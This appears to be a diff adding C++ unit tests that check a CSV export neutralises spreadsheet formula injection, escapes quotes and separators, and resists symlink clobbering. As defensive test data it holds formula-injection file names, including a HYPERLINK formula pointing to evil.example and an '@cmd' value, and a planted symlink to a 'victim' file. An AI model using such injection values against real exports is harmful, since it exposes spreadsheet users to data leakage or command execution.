@@ -2,6 +2,7 @@
 #include <gtest/gtest.h>
 
 #include <filesystem>
+#include <sstream>
 
 #include "appcore/ui_text.h"
 #include "container/csv_export.h"
@@ -141,6 +142,122 @@ TEST_F(CsvTest, ErrorsOfTheExport) {
     const CsvExportResult r = ExportCsv(list, (dir_ / "no-such-folder"), {});
     EXPECT_EQ(r.status, CsvStatus::kCreateFailed);
     EXPECT_EQ(CsvStatusText(r.status), 93);
+}
+
+TEST(CsvTextCellTest, FormulasAndSeparatorsStayInsideOneTextCell) {
+    struct Case {
+        const char* text;
+        const char* cell;
+    } cases[] = {
+        {"A___-240131-083015-000123M.MOV", "A___-240131-083015-000123M.MOV"},
+        {"", ""},
+        {"=1+1", "'=1+1"},
+        {"+1", "'+1"},
+        {"-1", "'-1"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tx", "'\tx"},
+        {"\rx", "\"'\rx\""},
+        {"a,b", "\"a,b\""},
+        {"a\"b", "\"a\"\"b\""},
+        {"a\nb", "\"a\nb\""},
+        {"=HYPERLINK(\"http://x/\",\"y\")", "\"'=HYPERLINK(\"\"http://x/\"\",\"\"y\"\")\""},
+        {"a=b", "a=b"},
+    };
+    for (const Case& c : cases)
+        EXPECT_EQ(CsvTextCell(c.text), c.cell) << c.text;
+}
+
+// Hostile file names, read back by Python's csv module: each name is one cell, the row keeps
+// its eight cells, and no cell starts as a formula (a lone "-" stands for a missing value).
+TEST_F(CsvTest, HostileNamesReadBackAsOneCellEach) {
+    if (!test::HaveTool("python3")) GTEST_SKIP() << "python3 is not installed";
+    const std::vector<std::string> names = {
+        "=1T1-HYPERLINK(\"evil.example\"&A1),A__S-240131-083015-000123M.MOV",
+        "+SUM(1,2)A___-240131-083015-000124M.MOV",
+        "-2+3,A___-240131-083015-000125M.MOV",
+        "@cmd A___-240131-083015-000126M.MOV",
+        "\t=1 A___-240131-083015-000127M.MOV",
+        "\r=1 A___-240131-083015-000128M.MOV",
+        "say \"hi\", A___-240131-083015-000129M.MOV",
+        "two\nlines A___-240131-083015-000130M.MOV",
+    };
+    std::vector<RecordingEntry> list;
+    for (const std::string& name : names) {
+        RecordingEntry e;
+        e.path = Recording(name, 720, 30, 30, 1);
+        list.push_back(e);
+    }
+    test::TempDir out;
+    CsvExportOptions o;
+    const CsvExportResult r = ExportCsv(list, out.path().string(), o);
+    ASSERT_TRUE(r.ok());
+    // Each row as its cell count and its first cell in hexadecimal.
+    const std::string script =
+        "import csv, sys\n"
+        "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
+        "    for row in csv.reader(f):\n"
+        "        print(len(row), row[0].encode('utf-8').hex(),"
+        " int(any(c[:1] in ('=', '+', '-', '@', '\\t', '\\r') and c != '-' for c in row)))\n";
+    test::WriteFile(out / "read.py", Bytes(script.begin(), script.end()));
+    std::string printed;
+    ASSERT_TRUE(test::RunCommand("python3 " + (out / "read.py") + " '" + r.path + "'", &printed));
+    std::istringstream lines(printed);
+    std::vector<std::string> firstCells;
+    int cells = 0, formula = 0;
+    std::string hex;
+    while (lines >> cells >> hex >> formula) {
+        std::string cell;
+        for (size_t i = 0; i + 1 < hex.size(); i += 2)
+            cell += static_cast<char>(std::stoi(hex.substr(i, 2), nullptr, 16));
+        firstCells.push_back(cell);
+        EXPECT_EQ(cells, 8) << cell;
+        EXPECT_EQ(formula, 0) << cell;
+    }
+    ASSERT_EQ(firstCells.size(), names.size() + 1);  // the header line first
+    for (size_t i = 0; i < names.size(); ++i) {
+        const char c = names[i][0];
+        const bool formulaStart =
+            c == '=' || c == '+' || c == '-' || c == '@' || c == '\t' || c == '\r';
+        EXPECT_EQ(firstCells[i + 1], (formulaStart ? "'" : "") + names[i]) << i;
+    }
+}
+
+// The list is written beside its name and renamed into place: a link planted at the name is
+// replaced, never written through, and the old list stays whole until the new one is done.
+TEST_F(CsvTest, TheListIsWrittenBesideAndRenamedIntoPlace) {
+    test::TempDir out;
+    std::vector<RecordingEntry> list(2);
+    list[0].path = Recording("A___-240131-083015-000123M.MOV", 720, 30, 30, 1);
+    list[1].path = Recording("A___-240131-083015-000124M.MOV", 720, 30, 30, 1);
+    const std::string path = CsvPath(list, out.path().string());
+    test::TempDir elsewhere;
+    const std::string victim = elsewhere / "victim";
+    test::WriteFile(victim, Bytes(5, 'v'));
+    const std::string nowhere = elsewhere / "created";
+
+    // A dangling link: the name is taken, and nothing appears where it points.
+    fs::create_symlink(nowhere, path);
+    EXPECT_EQ(ExportCsv(list, out.path().string(), {}).status, CsvStatus::kExists);
+    EXPECT_FALSE(fs::exists(fs::symlink_status(nowhere)));
+    fs::remove(path);
+
+    // A link to another file, replaced as the user allowed.
+    fs::create_symlink(victim, path);
+    CsvExportOptions replace;
+    replace.replaceExisting = true;
+    ASSERT_TRUE(ExportCsv(list, out.path().string(), replace).ok());
+    EXPECT_EQ(test::ReadFile(victim), Bytes(5, 'v'));
+    EXPECT_TRUE(fs::is_regular_file(fs::symlink_status(path)));
+
+    // While the new list is written, the old one is whole.
+    const Bytes old = test::ReadFile(path);
+    std::vector<Bytes> seen;
+    replace.progress = [&](uintptr_t, intptr_t) { seen.push_back(test::ReadFile(path)); };
+    ASSERT_TRUE(ExportCsv(list, out.path().string(), replace).ok());
+    ASSERT_FALSE(seen.empty());
+    EXPECT_EQ(seen.front(), old);
+    // Nothing but the list is left in the folder.
+    EXPECT_EQ(std::distance(fs::directory_iterator(out.path()), fs::directory_iterator()), 1);
 }
 
 }  // namespace
